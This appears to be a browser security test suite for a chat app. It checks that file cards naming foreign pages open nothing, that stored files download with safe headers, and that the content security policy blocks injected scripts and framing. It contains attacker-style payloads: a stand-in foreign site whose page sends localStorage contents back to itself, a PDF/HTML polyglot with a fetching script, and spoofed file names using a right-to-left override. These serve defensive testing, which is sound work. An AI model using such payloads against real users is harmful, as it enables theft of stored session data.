import http from 'node:http'
import type { AddressInfo } from 'node:net'
import type { BrowserContext, Page } from 'playwright-core'
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest'
import { fileSelfPayload } from '../../lib/messageKinds'
import type { ImService } from '../../services/im'
import { connectImClient, signInPhone, storeUpload, waitForToast, browserSuite, DEMO } from './harness'

const STAFF = DEMO.staff
const CUSTOMER = DEMO.zhang.phone

/**
 * Another site on loopback, as an attacker would run it: a page that reports whatever it can read back to this
 * server, served to anyone (CORS open), and a script any page could try to load.
 */
function startForeignSite() {
  const hits: string[] = []
  // The argument is source text that gets evaluated in the running page, not a finished value. The
  // catch keeps a failed report from becoming an unhandled rejection.
  const report = (what: string) => `fetch('http://' + location.host + '/ran?' + ${what}).catch(() => {})`
  const page = `<!doctype html><script>${report("'storage=' + encodeURIComponent(JSON.stringify(localStorage))")}</script>`
  const server = http.createServer((req, res) => {
    // Logged before the path is looked at, so any request leaves a trace, whatever is answered.
    hits.push(req.url ?? '')
    res.setHeader('Access-Control-Allow-Origin', '*')
    if (req.url === '/script.js') {
      res.setHeader('Content-Type', 'text/javascript')
      return res.end(`window.__foreign = true; ${report("'from=script'")}`)
    }
    // The address to frame is the whole query string. The caller encodes it, so a question mark
    // inside it arrives as %3F and the split still cuts in the right place.
    if (req.url?.startsWith('/frame-the-app')) {
      res.setHeader('Content-Type', 'text/html')
      return res.end(`<!doctype html><iframe src="${decodeURIComponent(req.url.split('?')[1] ?? '')}"></iframe>`)
    }
    // Any other path ends up here, including /page.html, the address written into the rewritten
    // card.
    res.setHeader('Content-Type', 'text/html')
    res.end(page)
  })
  // Port 0 lets the system choose a free port, and address() knows it only once the server
  // listens, so the URL is built inside that callback.
  return new Promise<{ url: string; hits: string[]; close(): Promise<void> }>((resolve) =>
    server.listen(0, '127.0.0.1', () =>
      resolve({
        // another origin than the app's 127.0.0.1
        url: `http://localhost:${(server.address() as AddressInfo).port}`,
        hits,
        close: () => new Promise((r) => server.close(() => r())),
      }),
    ),
  )
}

const { server, browser, device } = await browserSuite()
let foreign: Awaited<ReturnType<typeof startForeignSite>>
let staff: { im: ImService; user: { id: number; name: string }; token: string }
let customerId: string

beforeAll(async () => {
  foreign = await startForeignSite()
  staff = await device(STAFF.phone)
  customerId = String((await connectImClient(server.baseURL, CUSTOMER)).user.id)
})
afterAll(async () => {
  // The optional call covers a setup that failed before the site was started.
  await foreign?.close()
})
beforeEach(() => {
  // Emptied in place because the server's request handler pushes into this same array. A new array
  // would leave the tests looking at one that never fills.
  foreign.hits.length = 0
})

const chat = (page: Page) => page.locator('.page[data-route="pages/privateChat"]')

async function openStaffChat(page: Page) {
  await page.locator('.conv', { has: page.locator('.conv__name', { hasText: STAFF.name }) }).click()
  await chat(page).locator('.chat-list__more').waitFor()
}

/** A file card from staff on a file the server stored; resolves with its address. */
async function sendCard(bytes: Buffer, name: string) {
  const address = await storeUpload(server.baseURL, staff.token, bytes, name)
  await staff.im.send(
    staff.im.createCustomMessage({
      to: { id: customerId, type: 'private' },
      type: 'fileself',
      payload: { ...fileSelfPayload(address, { name, size: bytes.length, status: 'success' }) },
    }),
  )
  return address
}

// a PDF whose body is also a page with a script, the closest a stored file can come to a foreign page
const polyglot = () =>
  Buffer.from(`%PDF-1.4\n<html><script>fetch('${foreign.url}/ran?from=pdf')</script></html>\n%%EOF\n`, 'latin1')

describe('a file card', () => {
  it('that names a page on another site opens nothing, fetches nothing and runs nothing', async () => {
    // The server refuses such a card outright; this one is rewritten on its way to the phone, as a card from an
    // older server or a tampered link would arrive.
    let real = ''
    // The route has to exist before the phone opens its socket, which is before the card's address
    // is known. The handler therefore reads `real` anew for each message.
    const prepare = (context: BrowserContext) =>
      context.routeWebSocket(/\/im$/, (ws) => {
        const upstream = ws.connectToServer()
        // Stringifying and cutting off the quotes gives the address as it is spelled inside JSON
        // text. Only messages from the server are handled here; those from the page are forwarded
        // by Playwright's default.
        upstream.onMessage((m) => ws.send(typeof m === 'string' && real ? m.replaceAll(JSON.stringify(real).slice(1, -1), `${foreign.url}/page.html`) : m))
      })
    const { page, context, errors } = await signInPhone(browser, server.baseURL, CUSTOMER, { prepare })
    real = await sendCard(polyglot(), '报价单.pdf')
    await openStaffChat(page)
    const card = chat(page).locator('.bubble[data-kind=fileself]').last()
    await card.waitFor()

    let downloads = 0
    page.on('download', () => downloads++)
    await card.locator('.bubble__file').click()
    await waitForToast(page, '无法打开该文件')
    // The toast shows that the tap has been dealt with, so an empty log now is a result and not
    // just a check made too early.
    expect(foreign.hits).toEqual([])
    expect(downloads).toBe(0)
    // One frame means the main page alone, with no embedded viewer.
    expect(page.frames()).toHaveLength(1)
    expect(errors).toEqual([])
    await context.close()
  })

  it('shows the extension of the file stored, whatever the card names, and no name turned around', async () => {
    const { page, context } = await signInPhone(browser, server.baseURL, CUSTOMER)
    await sendCard(polyglot(), 'invoice.exe')
    await sendCard(polyglot(), '\u202eexe.fdp')
    await openStaffChat(page)
    const names = chat(page).locator('.bubble[data-kind=fileself] .bubble__file-name')
    await expect.poll(() => names.allTextContents()).toEqual(expect.arrayContaining(['invoice.pdf', 'exe.pdf']))
    await context.close()
  })

  it('on a stored document hands it to the downloads: no frame of the app ever shows its bytes', async () => {
    const { page, context, errors } = await signInPhone(browser, server.baseURL, CUSTOMER)
    const address = await sendCard(polyglot(), '合同.pdf')
    await openStaffChat(page)
    const card = chat(page).locator('.bubble[data-kind=fileself]').last()
    await card.locator('.bubble__file-name', { hasText: '合同.pdf' }).waitFor()

    // Waiting for the download begins before the click. Awaiting the click first could miss an
    // event that fires during it.
    const [download] = await Promise.all([page.waitForEvent('download'), card.locator('.bubble__file').click()])
    expect(download.suggestedFilename()).toBe('合同.pdf')
    expect(page.frames()).toHaveLength(1)
    expect(await page.locator('.velmaro-viewer').count()).toBe(0)

    // opened straight from its address it is a download too, never a page
    const res = await fetch(address)
    expect(res.headers.get('content-disposition')).toMatch(/^attachment/)
    // The stored bytes contain HTML after the PDF header, so the browser must not work out a type
    // of its own from the content.
    expect(res.headers.get('x-content-type-options')).toBe('nosniff')
    expect(foreign.hits).toEqual([])
    expect(errors).toEqual([])
    await context.close()
  })
})

describe("the app's script policy", () => {
  it('runs no inline or foreign script and cannot be framed by another site', async () => {
    const { page, context, allowErrors } = await signInPhone(browser, server.baseURL, CUSTOMER)
    // what this test makes the page try is meant to be blocked
    allowErrors(/inline|script\.js/)
    const violations: string[] = []
    page.on('console', (m) => m.text().includes('Content Security Policy') && violations.push(m.text()))
    const ran = await page.evaluate(async (scriptUrl) => {
      const inline = document.createElement('script')
      inline.textContent = 'window.__inline = true'
      document.body.append(inline)
      const remote = document.createElement('script')
      remote.src = scriptUrl
      const loaded = new Promise<string>((resolve) => {
        remote.onload = () => resolve('loaded')
        remote.onerror = () => resolve('blocked')
      })
      document.body.append(remote)
      const w = window as unknown as { __inline?: boolean; __foreign?: boolean }
      return { remote: await loaded, inline: w.__inline ?? false, foreign: w.__foreign ?? false }
    }, `${foreign.url}/script.js`)
    expect(ran).toEqual({ remote: 'blocked', inline: false, foreign: false })
    expect(violations.length).toBeGreaterThanOrEqual(2)
    expect(foreign.hits).toEqual([])

    const framer = await context.newPage()
    await framer.goto(`${foreign.url}/frame-the-app?${encodeURIComponent(server.baseURL + '/')}`)
    await expect.poll(() => framer.frames().length).toBe(2)
    // the app's page never loads inside another site's frame
    await expect.poll(() => framer.frames()[1]!.evaluate(() => document.querySelector('#app') !== null).catch(() => false)).toBe(false)
    expect(await framer.frames()[1]!.evaluate(() => location.href).catch(() => 'blocked')).not.toBe(server.baseURL + '/')
    await context.close()
  })
})
